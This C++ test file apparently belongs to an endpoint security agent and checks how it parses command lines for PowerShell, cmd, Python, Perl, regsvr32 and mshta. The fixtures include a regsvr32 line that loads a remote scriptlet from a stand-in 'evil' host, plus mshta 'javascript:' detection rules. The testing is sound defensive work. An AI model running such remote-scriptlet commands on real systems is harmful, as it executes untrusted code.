/*
 * Tests command-line analysis against a simulated machine. The machine has one shell process whose
 * current directory is C:\work, and a staged hook stands in for the canonizer and the command
 * rules. The free tests cover the text helpers on their own: interpreter detection, PowerShell,
 * Python and Perl argument walks, cmd quote preparation and encoded-command checks. The fixture
 * tests cover file resolution and target extraction. The fixture installs the machine first, then
 * forgets facts kept from earlier machines, then installs the hooks. Its members are torn down in
 * the reverse order.
 */
#include "controller/util/system/command_line_analysis.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "controller/util/tests/machine_utils_test_support.h"
#include "platform/os/machine.h"

namespace Vexo::Controller {
namespace {

// Relative names in the fixture tests resolve against this process's directory. Id 9999 is not
// staged, which tests the unknown-process case.
constexpr uint64_t kShellProcess = 3000;  // its current directory is C:\work

// The canonizer as the analysis needs it: an absolute path comes back as it
// is, anything else is refused. Rules as a test stages them.
class StagedAnalysisHooks final : public CommandLineAnalysisHooks {
 public:
  // Installs itself for the object's lifetime and restores the previous hooks on destruction, so
  // only one test's rules are ever active.
  StagedAnalysisHooks() { m_previous = InstallCommandLineAnalysisHooks(this); }
  ~StagedAnalysisHooks() override { InstallCommandLineAnalysisHooks(m_previous); }
  StagedAnalysisHooks(const StagedAnalysisHooks&) = delete;
  StagedAnalysisHooks& operator=(const StagedAnalysisHooks&) = delete;

  std::u16string Canonicalize(std::u16string_view path, Os::HANDLE) override {
    // Accepts only drive-letter paths such as "C:\x", with ':' at index 1 and '\' at index 2.
    // "job.py", "C:" and "\\srv\share" all come back empty.
    const bool absolute = path.size() > 2 && path[1] == u':' && path[2] == u'\\';
    return absolute ? std::u16string(path) : std::u16string();
  }
  // Returns a copy, so a test can change `rules` between calls and the next call sees the change.
  std::vector<CommandRule> CommandRules() override { return rules; }

  std::vector<CommandRule> rules;

 private:
  CommandLineAnalysisHooks* m_previous = nullptr;
};

class CommandLineAnalysisTest : public ::testing::Test {
 protected:
  // The machine is built and installed in the member initialiser, before the body runs, so
  // ForgetKeptFacts clears whatever an earlier machine left behind.
  CommandLineAnalysisTest()
      : m_machine(Os::SimMachineBuilder()
                      .File(u"C:\\s\\a.ps1", "x")
                      .File(u"C:\\t\\run.bat", "x")
                      .File(u"C:\\x.sct", "x")
                      .File(u"C:\\x.txt", "x")
                      .File(u"C:\\Program Files\\My App\\tool.exe", "MZ")
                      .File(u"C:\\work\\notepad.EXE", "MZ")
                      .File(u"C:\\work\\build.CMD", "x")
                      .File(u"C:\\work\\job.py", "x")
                      .File(u"C:\\Program Files (x86)\\Vexo\\agent.exe", "MZ")  // this process's image
                      .File(u"C:\\work\\run.vbs", "x")
                      .Directory(u"C:\\work\\folder")
                      .Process({.id = kShellProcess,
                                .imagePath = u"C:\\Windows\\System32\\cmd.exe",
                                .currentDirectory = u"C:\\work"})
                      .Install()) {
    UtilTest::ForgetKeptFacts();
  }

  // Every fixture call passes a null token and the staged shell process.
  std::u16string Target(std::u16string_view image, std::u16string_view line, uint32_t& kind) {
    return ExtractCommandLineTargets(image, line, nullptr, kind, kShellProcess);
  }
  TextList Cmd(std::u16string_view line, bool stopAtFirst) {
    return AnalyzeCmdCommandLine(nullptr, kShellProcess, line, stopAtFirst);
  }

  // Declared before `hooks`, so the machine is installed before the hooks and outlives them at
  // teardown.
  Os::SimMachineScope m_machine;
  StagedAnalysisHooks hooks;
};

// Only the last path component is compared, ignoring case. "C:\cmd.exe\other.exe" is None because
// its name is other.exe. The whole name must match: python3.exe is None while py.exe is
// JavaOrPython.
TEST(InterpreterKindTest, ByFileNameIgnoringCase) {
  const struct {
    const char16_t* path;
    InterpreterKind kind;
  } cases[] = {
      {u"C:\\Tools\\POWERSHELL.EXE", kInterpreterPowerShell},
      {u"python3.exe", kInterpreterNone},
      {u"C:\\w\\wscript.exe", kInterpreterWindowsScript},
      {u"AutoIt3.exe", kInterpreterWindowsScript},
      {u"C:\\j\\JAVA.exe", kInterpreterJavaOrPython},
      {u"py.exe", kInterpreterJavaOrPython},
      {u"perl.EXE", kInterpreterPerl},
      {u"C:\\Windows\\System32\\regsvr32.exe", kInterpreterRegsvr32},
      {u"CMD.exe", kInterpreterCmd},
      {u"mshta.exe", kInterpreterMshta},
      {u"C:\\cmd.exe\\other.exe", kInterpreterNone},
      {u"", kInterpreterNone},
  };
  for (const auto& test : cases) {
    EXPECT_EQ(GetInterpreterKind(test.path), test.kind);
  }
}

// The path is taken from between quotes after '.' or '&', with or without a blank. An unclosed
// quote takes the rest of the text. Empty quotes, or no quote at all, hand back the input
// unchanged.
TEST(CommandTextHelpersTest, PowerShellScriptPathForms) {
  EXPECT_EQ(ExtractPowerShellScriptPath(u". 'C:\\s\\a.ps1'"), u"C:\\s\\a.ps1");
  EXPECT_EQ(ExtractPowerShellScriptPath(u".'C:\\s\\a.ps1'"), u"C:\\s\\a.ps1");
  EXPECT_EQ(ExtractPowerShellScriptPath(u"& 'C:\\s\\a.ps1' -Verbose"), u"C:\\s\\a.ps1");
  EXPECT_EQ(ExtractPowerShellScriptPath(u"&'C:\\open"), u"C:\\open");
  EXPECT_EQ(ExtractPowerShellScriptPath(u". ''"), u". ''");  // nothing between the quotes
  EXPECT_EQ(ExtractPowerShellScriptPath(u". '"), u". '");
  EXPECT_EQ(ExtractPowerShellScriptPath(u"Get-Process"), u"Get-Process");
}

// -PSConsoleFile takes the next argument and lets the walk go on. The switch names match ignoring
// case ("-COMMAND"). -Command yields the script path inside its value, and nothing when it has no
// value.
TEST(CommandTextHelpersTest, PowerShellArgumentWalk) {
  // -File ends the walk: the -Command after it is not read.
  EXPECT_EQ(GetPowerShellScriptArguments({u"ps", u"-file", u"a.ps1", u"-Command", u". 'b.ps1'"}), TextList({u"a.ps1"}));
  EXPECT_EQ(GetPowerShellScriptArguments({u"ps", u"-PSConsoleFile", u"c.psc1", u"-COMMAND", u"& 'd.ps1'"}),
            TextList({u"c.psc1", u"d.ps1"}));
  EXPECT_EQ(GetPowerShellScriptArguments({u"ps", u"-Command"}), TextList());
}

TEST(CommandTextHelpersTest, SwitchesAndProgramNames) {
  // The scan starts at the given index and returns at most one argument. A start index past the
  // end gives an empty list.
  EXPECT_EQ(GetFirstNonSwitchArgument({u"p", u"/a", u"/b", u"x", u"y"}, 1, u'/'), TextList({u"x"}));
  EXPECT_EQ(GetFirstNonSwitchArgument({u"p", u"/a"}, 1, u'/'), TextList());
  EXPECT_EQ(GetFirstNonSwitchArgument({u"p"}, 3, u'/'), TextList());
  // The text after '/' is dropped and ".exe" is added when there is no extension, so even an empty
  // name becomes ".exe".
  EXPECT_EQ(NormalizeProgramName(u"notepad/min"), u"notepad.exe");
  EXPECT_EQ(NormalizeProgramName(u"a.bat"), u"a.bat");
  EXPECT_EQ(NormalizeProgramName(u""), u".exe");
  // PowerShell gets -File, cmd gets /C, and other interpreters get the text unchanged.
  EXPECT_EQ(PrefixInterpreterSwitch(u"C:\\x\\powershell.exe", u"a"), u"-File a");
  EXPECT_EQ(PrefixInterpreterSwitch(u"cmd.exe", u"a"), u"/C a");
  EXPECT_EQ(PrefixInterpreterSwitch(u"wscript.exe", u"a"), u"a");
}

TEST(CommandTextHelpersTest, PrepareCmdLineDoublesFirstAndLastQuote) {
  const struct {
    const char16_t* text;
    size_t units;
    const char16_t* prepared;
  } cases[] = {
      // clang-format off
      {u"a \"b\" c", 0, u"a \"\"b\"\" c"},
      {u"a \"b", 0, u"a \"\"\"b"},           // one quote becomes three
      {u"a \"\"b\" c", 0, u"a \"\"b\" c"},   // already two in a row
      {u"no quotes", 0, u"no quotes"},
      {u"\"x\"", 5, u"\"\"x\""},           // no room for the last quote's copy
      // clang-format on
  };
  for (const auto& test : cases) {
    const std::u16string_view text(test.text);
    // A units value of 0 stands for 2*size+1 units, room for every quote to be doubled. In the
    // last case 5 units are given for the 3-unit text "\"x\"", and only the first quote gets its
    // copy.
    const size_t units = test.units != 0 ? test.units : 2 * text.size() + 1;
    EXPECT_EQ(PrepareCmdLineForSplit(text, units), test.prepared);
  }
}

TEST(CommandTextHelpersTest, PythonAndPerlCode) {
  // The kind starts at 99 to show that finding a script leaves it untouched: "-u" is skipped and
  // "job.py" is returned.
  uint32_t kind = 99;
  EXPECT_EQ(AnalyzePythonArguments({u"python", u"-u", u"job.py", u"-c"}, kind), u"job.py");
  EXPECT_EQ(kind, 99u);
  EXPECT_EQ(AnalyzePythonArguments({u"python", u"-c", u"import", u"os;os.system('x')"}, kind), u"");
  EXPECT_EQ(kind, kTargetPythonCode);
  kind = 0;
  // "-C" is not the code switch: the next plain argument is the script.
  EXPECT_EQ(AnalyzePythonArguments({u"python", u"-C", u"import os"}, kind), u"import os");
  EXPECT_EQ(kind, 0u);
  // "-c" with no code after it neither returns text nor sets the code kind.
  EXPECT_EQ(AnalyzePythonArguments({u"python", u"-c"}, kind), u"");
  EXPECT_EQ(kind, 0u);
  // -E counts as a code switch like -e, and the code must begin with "use" for the kind to be set.
  EXPECT_EQ(AnalyzePerlArguments({u"perl", u"-E", u"use strict;print 1"}, kind), u"");
  EXPECT_EQ(kind, kTargetPerlCode);
  kind = 0;
  // Parts are matched as they stand: a blank before "use" is not Perl here.
  EXPECT_EQ(AnalyzePerlArguments({u"perl", u"-e", u"print 1; use strict"}, kind), u"");
  EXPECT_EQ(kind, 0u);
}

TEST(CommandTextHelpersTest, EncodedPowerShellCommand) {
  const struct {
    const char16_t* value;
    uint32_t kind;
  } cases[] = {
      // clang-format off
      {u"VwByAGkAdABlAC0ASABvAHMAdAAgAGgAaQA=", kTargetPowerShellEncoded},  // "Write-Host hi"
      {u"VwByAGkAdABlAC0ASABvAHMAdAAgAGgAaQ", 0},     // length not a multiple of 4
      {u"Vw=yAGkAdABlAC0ASABvAHMAdAAgAGgAaQA=", 0},   // '=' before the last two
      {u"YWJjZGVm", 0},                               // decodes, but to narrow bytes
      {u"", 0},
      // clang-format on
  };
  for (const auto& test : cases) {
    // The kind starts at 77. Every rejected value expects 0, so the analysis writes zero rather
    // than leaving the caller's value. The switch spelling "-EnC" shows the name matches ignoring
    // case.
    uint32_t kind = 77;
    EXPECT_EQ(AnalyzePowerShellArguments({u"powershell", u"-EnC", test.value}, kind), u"");
    EXPECT_EQ(kind, test.kind) << std::string(test.value, test.value + std::char_traits<char16_t>::length(test.value));
  }
  uint32_t kind = 0;
  // -e with no value after it gives an empty target.
  EXPECT_EQ(AnalyzePowerShellArguments({u"powershell", u"-e"}, kind), u"");
}

TEST_F(CommandLineAnalysisTest, ResolvesThroughCanonizerAndCurrentDirectory) {
  // A found absolute file gains the "\\?\" prefix, and a prefixed path is kept as it is. Trailing
  // blanks are trimmed before the lookup.
  EXPECT_EQ(ResolveCommandFilePath(u"C:\\s\\a.ps1", nullptr, kShellProcess), u"\\\\?\\C:\\s\\a.ps1");
  EXPECT_EQ(ResolveCommandFilePath(u"\\\\?\\C:\\s\\a.ps1", nullptr, kShellProcess), u"\\\\?\\C:\\s\\a.ps1");
  EXPECT_EQ(ResolveCommandFilePath(u"C:\\s\\a.ps1   ", nullptr, kShellProcess), u"\\\\?\\C:\\s\\a.ps1");
  // A relative name is looked up in the process's current directory, C:\work. A missing file or an
  // unknown process gives an empty text.
  EXPECT_EQ(ResolveCommandFilePath(u"job.py", nullptr, kShellProcess), u"\\\\?\\C:\\work\\job.py");
  EXPECT_EQ(ResolveCommandFilePath(u"missing.py", nullptr, kShellProcess), u"");
  EXPECT_EQ(ResolveCommandFilePath(u"job.py", nullptr, 9999), u"");  // no such process
  // A folder is not a file.
  EXPECT_EQ(ResolveCommandFilePath(u"folder", nullptr, kShellProcess), u"");
  EXPECT_EQ(ResolveCommandFilePath(u"C:\\work\\folder", nullptr, kShellProcess), u"");
  // A rooted path is taken as it is.
  EXPECT_EQ(ResolveCommandFilePath(u"\\\\srv\\share\\x.ps1", nullptr, kShellProcess), u"\\\\?\\UNC\\srv\\share\\x.ps1");
  EXPECT_EQ(ResolveCommandFilePath(u"", nullptr, kShellProcess), u"");
  // The default extensions are tried in turn, and the file's own spelling (.EXE, .CMD) comes back.
  // A name that already has an unmatched extension such as ".x" is not extended.
  EXPECT_EQ(ResolveWithDefaultExtensions(u"notepad", nullptr, kShellProcess), u"\\\\?\\C:\\work\\notepad.EXE");
  EXPECT_EQ(ResolveWithDefaultExtensions(u"build", nullptr, kShellProcess), u"\\\\?\\C:\\work\\build.CMD");
  EXPECT_EQ(ResolveWithDefaultExtensions(u"notepad.x", nullptr, kShellProcess), u"");
}

TEST_F(CommandLineAnalysisTest, CmdCommandLines) {
  // Without stopAtFirst, each argument that names an existing file is listed after the program.
  // With it, only the program is listed.
  EXPECT_EQ(Cmd(u"cmd.exe /c notepad c:\\x.txt", false),
            TextList({u"\\\\?\\C:\\work\\notepad.EXE", u"\\\\?\\c:\\x.txt"}));
  EXPECT_EQ(Cmd(u"cmd.exe /c notepad c:\\x.txt", true), TextList({u"\\\\?\\C:\\work\\notepad.EXE"}));
  // "start" and its /min switch are skipped to reach the program. python is not staged, so nothing
  // is found.
  EXPECT_EQ(Cmd(u"cmd /c start /min C:\\t\\run.bat", false), TextList({u"\\\\?\\C:\\t\\run.bat"}));
  EXPECT_EQ(Cmd(u"cmd /c python x.py", false), TextList());
  EXPECT_EQ(Cmd(u"cmd /c start python x.py", false), TextList());
  // CALL is skipped as well. The relative "x.txt" is looked up in C:\work, where no such file is
  // staged, so only build.CMD is listed.
  EXPECT_EQ(Cmd(u"cmd /K CALL build x.txt", false), TextList({u"\\\\?\\C:\\work\\build.CMD"}));
  EXPECT_EQ(Cmd(u"cmd /q notepad", false), TextList());  // no /C or /K
  EXPECT_EQ(Cmd(u"cmd /", false), TextList());
  EXPECT_EQ(Cmd(u"cmd /c", false), TextList());  // nothing to run
  EXPECT_EQ(Cmd(u"cmd /c    ", false), TextList());
  // Empty once the quote rule has taken the quotes away: still nothing to run
  // (splitting an empty text would name the agent's own image).
  EXPECT_EQ(Cmd(u"cmd /c \"\"", false), TextList());
  EXPECT_EQ(Cmd(u"cmd /c \"", false), TextList());
  EXPECT_EQ(Cmd(u"cmd /s /c \"\"", false), TextList());
  // The quoted shell name is skipped, so a '/' inside it is not a switch.
  EXPECT_EQ(Cmd(u"\"C:\\a/c\\cmd.exe\" /c C:\\t\\run.bat", false), TextList({u"\\\\?\\C:\\t\\run.bat"}));
}

// The quote rule of /C and /K.
TEST_F(CommandLineAnalysisTest, CmdQuoteRule) {
  // The expected result reused by the first two quote-rule cases.
  const TextList tool = {u"\\\\?\\C:\\Program Files\\My App\\tool.exe"};
  // Two quotes around an executable with a blank: the quotes stay.
  EXPECT_EQ(Cmd(u"cmd /c \"C:\\Program Files\\My App\\tool.exe\"", false), tool);
  // Three quotes: the first and the last go, what follows the last stays.
  EXPECT_EQ(Cmd(u"cmd /c \"\"C:\\Program Files\\My App\\tool.exe\" C:\\x.txt\"", false),
            TextList({tool[0], u"\\\\?\\C:\\x.txt"}));
  // /S: the first and last quotes go even around one executable.
  EXPECT_EQ(Cmd(u"cmd /s /c \"C:\\t\\run.bat C:\\x.txt\"", false),
            TextList({u"\\\\?\\C:\\t\\run.bat", u"\\\\?\\C:\\x.txt"}));
  // A special character between the first two quotes.
  EXPECT_EQ(Cmd(u"cmd /c \"C:\\t\\run.bat & C:\\x.txt\"tail", false), TextList({u"\\\\?\\C:\\t\\run.bat"}));
}

TEST_F(CommandLineAnalysisTest, InterpreterCommandLines) {
  // Both "//B" and "/x" are skipped as switches, and run.vbs resolves against C:\work.
  EXPECT_EQ(AnalyzeInterpreterCommandLine(u"wscript.exe", u"wscript.exe //B run.vbs /x", nullptr, kShellProcess),
            TextList({u"\\\\?\\C:\\work\\run.vbs"}));
  EXPECT_EQ(AnalyzeInterpreterCommandLine(u"python.exe", u"python -u missing.py", nullptr, kShellProcess),
            TextList({u""}));  // kept as an empty text
  EXPECT_EQ(AnalyzeInterpreterCommandLine(u"powershell.exe", u"powershell -Command \". 'C:\\s\\a.ps1'\"", nullptr,
                                          kShellProcess),
            TextList({u"\\\\?\\C:\\s\\a.ps1"}));
  EXPECT_EQ(AnalyzeInterpreterCommandLine(u"cmd.exe", u"cmd /c notepad c:\\x.txt", nullptr, kShellProcess),
            TextList({u"\\\\?\\C:\\work\\notepad.EXE", u"\\\\?\\c:\\x.txt"}));
  // This call gives nothing for regsvr32's /i: value, although target extraction below resolves
  // the same form to a file.
  EXPECT_EQ(AnalyzeInterpreterCommandLine(u"regsvr32.exe", u"regsvr32 /i:C:\\x.sct", nullptr, kShellProcess),
            TextList());
  EXPECT_EQ(AnalyzeInterpreterCommandLine(u"wscript.exe", u"", nullptr, kShellProcess), TextList());
}

// Each case starts with kind 0. An image that is not an interpreter, such as notepad, gives no
// target. "/i:" with nothing after the colon gives neither a target nor a kind. A -File argument
// wins over a later -Command.
TEST_F(CommandLineAnalysisTest, TargetsByInterpreter) {
  const struct {
    const char16_t* image;
    const char16_t* line;
    const char16_t* target;
    uint32_t kind;
  } cases[] = {
      {u"C:\\W\\cscript.exe", u"cscript /nologo run.vbs", u"\\\\?\\C:\\work\\run.vbs", 0},
      {u"python.exe", u"python job.py", u"\\\\?\\C:\\work\\job.py", 0},
      {u"python.exe", u"python -c \"import os\"", u"", kTargetPythonCode},
      {u"perl.exe", u"perl -e \"use strict;\"", u"", kTargetPerlCode},
      {u"powershell.exe", u"powershell -Command \"& 'C:\\s\\a.ps1' -x\" -NoExit", u"\\\\?\\C:\\s\\a.ps1", 0},
      {u"powershell.exe", u"powershell -File C:\\s\\a.ps1 -Command \". 'C:\\x.txt'\"", u"\\\\?\\C:\\s\\a.ps1", 0},
      {u"powershell.exe", u"powershell -enc VwByAGkAdABlAC0ASABvAHMAdAAgAGgAaQA=", u"", kTargetPowerShellEncoded},
      {u"regsvr32.exe", u"regsvr32 /s /n /i:HTTP://evil/x.sct scrobj.dll", u"", kTargetRegsvr32Url},
      {u"regsvr32.exe", u"regsvr32 /s /i:C:\\x.sct scrobj.dll", u"\\\\?\\C:\\x.sct", 0},
      {u"regsvr32.exe", u"regsvr32 /i: x.dll", u"", 0},
      {u"cmd.exe", u"cmd /c \"notepad\" c:\\x.txt", u"\\\\?\\C:\\work\\notepad.EXE", 0},
      {u"C:\\Windows\\notepad.exe", u"notepad C:\\x.txt", u"", 0},
      {u"wscript.exe", u"", u"", 0},
      {u"wscript.exe", u"wscript folder", u"", 0},  // a folder is not a script
  };
  for (const auto& test : cases) {
    uint32_t kind = 0;
    EXPECT_EQ(Target(test.image, test.line, kind), test.target)
        << std::string(test.line, test.line + std::char_traits<char16_t>::length(test.line));
    EXPECT_EQ(kind, test.kind);
  }
}

TEST_F(CommandLineAnalysisTest, MshtaCommandRules) {
  // Rules are matched by image name and by argument prefix, both ignoring case. The notepad.exe
  // rule does not apply to mshta, and "JAVASCRIPT:" matches the lower-case argument inside its
  // quotes.
  hooks.rules = {{u"notepad.exe", {u"javascript:"}}, {u"MSHTA.EXE", {u"vbscript:", u"JAVASCRIPT:"}}};
  const std::u16string line = u"mshta.exe \"javascript:a=1\"";
  uint32_t kind = 0;
  // A matching rule yields the whole command line as the target.
  EXPECT_EQ(Target(u"C:\\Windows\\System32\\mshta.exe", line, kind), line);
  EXPECT_EQ(kind, kTargetMshtaCommandRule);
  // An argument that matches no prefix resets the kind to 0.
  EXPECT_EQ(Target(u"C:\\Windows\\System32\\mshta.exe", u"mshta.exe C:\\page.hta", kind), u"");
  EXPECT_EQ(kind, 0u);
  hooks.rules.clear();
  // With no rules, the same line that matched above gives nothing.
  EXPECT_EQ(Target(u"mshta.exe", line, kind), u"");
  EXPECT_EQ(kind, 0u);
}

}  // namespace
}  // namespace Vexo::Controller
